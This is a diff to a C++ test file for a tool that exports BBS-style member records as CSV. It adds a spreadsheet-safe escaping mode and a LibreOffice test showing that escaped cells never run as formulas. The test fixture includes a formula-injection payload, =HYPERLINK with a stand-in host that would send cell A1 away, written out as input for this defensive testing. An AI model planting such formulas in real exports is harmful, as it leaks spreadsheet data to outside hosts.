@@ -88,23 +88,29 @@ class RecordsCommand : public ::testing::Test {
   std::filesystem::path directory_;
 };
 
-TEST_F(RecordsCommand, WritesCsvWithEveryFieldAsWritten) {
-  int status = -1;
-  std::string errors;
-  auto rows = ParseCsv(Run("--csv QUENDAL.TXT", status, errors));
-  EXPECT_EQ(status, 0) << errors;
-  ASSERT_EQ(rows.size(), 4u);
-  EXPECT_EQ(rows[0], (std::vector<std::string>{"file", "line", "type", "complete", "handle", "role",
-                                               "speciality", "contact", "kind", "board", "analog",
-                                               "isdn", "login", "address"}));
-  EXPECT_EQ(rows[1],
-            (std::vector<std::string>{"QUENDAL.TXT", "1", "member", "yes", "Nomad", "artist",
-                                      "(ansi)", "board \"Night\", Owl", "", "", "", "", "", ""}));
-  EXPECT_EQ(rows[2], (std::vector<std::string>{"QUENDAL.TXT", "6", "member", "no", "Café", "", "",
-                                               "", "", "", "", "", "", ""}));
-  EXPECT_EQ(rows[3],
-            (std::vector<std::string>{"QUENDAL.TXT", "7", "distro", "yes", "", "", "", "", "HQ",
-                                      "0301", "+49 30 1", "", "yes", "telnet://owl.example"}));
+// Spreadsheet-safe by default (the number that begins with + gets its
+// apostrophe), every field as written with --csv-exact.
+TEST_F(RecordsCommand, WritesCsvSpreadsheetSafeOrWithEveryFieldAsWritten) {
+  for (const auto& [option, analog] :
+       {std::pair{"--csv", "'+49 30 1"}, std::pair{"--csv-exact", "+49 30 1"}}) {
+    SCOPED_TRACE(option);
+    int status = -1;
+    std::string errors;
+    auto rows = ParseCsv(Run(std::string(option) + " QUENDAL.TXT", status, errors));
+    EXPECT_EQ(status, 0) << errors;
+    ASSERT_EQ(rows.size(), 4u);
+    EXPECT_EQ(rows[0], (std::vector<std::string>{"file", "line", "type", "complete", "handle",
+                                                 "role", "speciality", "contact", "kind", "board",
+                                                 "analog", "isdn", "login", "address"}));
+    EXPECT_EQ(rows[1],
+              (std::vector<std::string>{"QUENDAL.TXT", "1", "member", "yes", "Nomad", "artist",
+                                        "(ansi)", "board \"Night\", Owl", "", "", "", "", "", ""}));
+    EXPECT_EQ(rows[2], (std::vector<std::string>{"QUENDAL.TXT", "6", "member", "no", "Café", "", "",
+                                                 "", "", "", "", "", "", ""}));
+    EXPECT_EQ(rows[3],
+              (std::vector<std::string>{"QUENDAL.TXT", "7", "distro", "yes", "", "", "", "", "HQ",
+                                        "0301", analog, "", "yes", "telnet://owl.example"}));
+  }
 }
 
 TEST_F(RecordsCommand, WritesJsonLinesAndAnAlignedTable) {
@@ -370,25 +376,66 @@ TEST_F(RecordsCommand, ReportsOutputItCannotWriteAndADirectory) {
   EXPECT_EQ(ParseCsv(csv).size(), 4u);
 }
 
-TEST_F(RecordsCommand, ItsCsvOpensAsTheSameTableInASpreadsheet) {
+// Answers a spreadsheet would run as formulas: a link that sends A1 away,
+// a sum, and a handle and a phone number that only look like them.
+const std::string kFormulas =
+    "=HYPERLINK(\"http://x.example/\"&A1;\"Nomad\") wants to apply as:\r\n!Artist!\r\n"
+    "And he/she/it wants to paint in:\r\n(ansi)\r\nhe/she/it is reachable on:@SUM(1+1)\r\n"
+    "-=Nomad=- wants to apply as:\r\n!Coder!\r\nAnd he/she/it wants to code in:\r\n(vb)\r\n"
+    "he/she/it is reachable on:+44 20 7946 0000\r\n";
+
+// The CSV in LibreOffice, both as the README says to import it (every column
+// as text) and as a double-click opens it (each column's type guessed, and
+// formulas run): no cell is a formula, and each shows the text of the CSV,
+// apostrophes and all. The exact text, opened so, is run: what the
+// apostrophes are for.
+TEST_F(RecordsCommand, ItsCsvOpensInASpreadsheetAsTextThatRunsNothing) {
   std::string missing = e2e::MissingProgram({"soffice"});
   if (!missing.empty()) FAIL() << missing;
+  std::ofstream(directory_ / "formulas.txt", std::ios::binary) << kFormulas;
   int status = -1;
   std::string errors;
-  std::string csv = Run("--csv QUENDAL.TXT", status, errors);
+  const std::string csv = Run("--csv QUENDAL.TXT formulas.txt", status, errors);
+  ASSERT_EQ(status, 0) << errors;
   std::ofstream(directory_ / "records.csv", std::ios::binary) << csv;
-  // Every column imported as text, as the README says to: "0301" stays "0301".
+  std::ofstream(directory_ / "exact.csv", std::ios::binary)
+      << Run("--csv-exact formulas.txt", status, errors);
   std::string columns;
   for (int column = 1; column <= 14; ++column) columns += std::to_string(column) + "/2/";
   columns.pop_back();
+  // Flat XML, to look into; then back to CSV, to compare.
   std::string office = "cd " + Quoted(directory_.string()) +
                        " && HOME=" + Quoted(directory_.string()) + " soffice --headless";
   Shell(office + " --infilter=" + Quoted("CSV:44,34,76,1," + columns) +
-        " --convert-to ods records.csv > /dev/null 2>&1");
-  ASSERT_TRUE(std::filesystem::exists(directory_ / "records.ods"));
-  Shell(office + " --convert-to " + Quoted("csv:Text - txt - csv (StarCalc):44,34,76,1") +
-        " --outdir back records.ods > /dev/null 2>&1");
-  EXPECT_EQ(ParseCsv(Read(directory_ / "back" / "records.csv")), ParseCsv(csv));
+        " --convert-to fods --outdir text records.csv > /dev/null 2>&1");
+  Shell(office + " --infilter=CSV:44,34,76,1 --convert-to fods --outdir guessed records.csv " +
+        "exact.csv > /dev/null 2>&1");
+  for (const char* way : {"text", "guessed"}) {
+    Shell(office + " --convert-to " + Quoted("csv:Text - txt - csv (StarCalc):44,34,76,1") +
+          " --outdir " + way + "/back " + way + "/records.fods > /dev/null 2>&1");
+  }
+  const std::string asText = Read(directory_ / "text" / "records.fods");
+  const std::string guessed = Read(directory_ / "guessed" / "records.fods");
+  ASSERT_NE(asText.find("Nomad"), std::string::npos);
+  ASSERT_NE(guessed.find("Nomad"), std::string::npos);
+  EXPECT_EQ(asText.find("table:formula"), std::string::npos);
+  EXPECT_EQ(guessed.find("table:formula"), std::string::npos);
+  EXPECT_NE(Read(directory_ / "guessed" / "exact.fods").find("table:formula"), std::string::npos);
+
+  const auto rows = ParseCsv(csv);
+  ASSERT_EQ(rows.size(), 6u);
+  EXPECT_EQ(rows[4][4], "'=HYPERLINK(\"http://x.example/\"&A1;\"Nomad\")");
+  EXPECT_EQ(rows[4][7], "'@SUM(1+1)");
+  EXPECT_EQ(rows[5][4], "'-=Nomad=-");
+  EXPECT_EQ(rows[5][7], "'+44 20 7946 0000");
+  // As text every cell is the CSV's: "0301" stays "0301".
+  EXPECT_EQ(ParseCsv(Read(directory_ / "text" / "back" / "records.csv")), rows);
+  // Guessed, numbers are numbers ("0301" is 301), and the rest is text.
+  const auto back = ParseCsv(Read(directory_ / "guessed" / "back" / "records.csv"));
+  ASSERT_EQ(back.size(), rows.size());
+  for (size_t row = 4; row < rows.size(); ++row) {
+    for (size_t column : {4, 7}) EXPECT_EQ(back[row][column], rows[row][column]);
+  }
 }
 
 }  // namespace
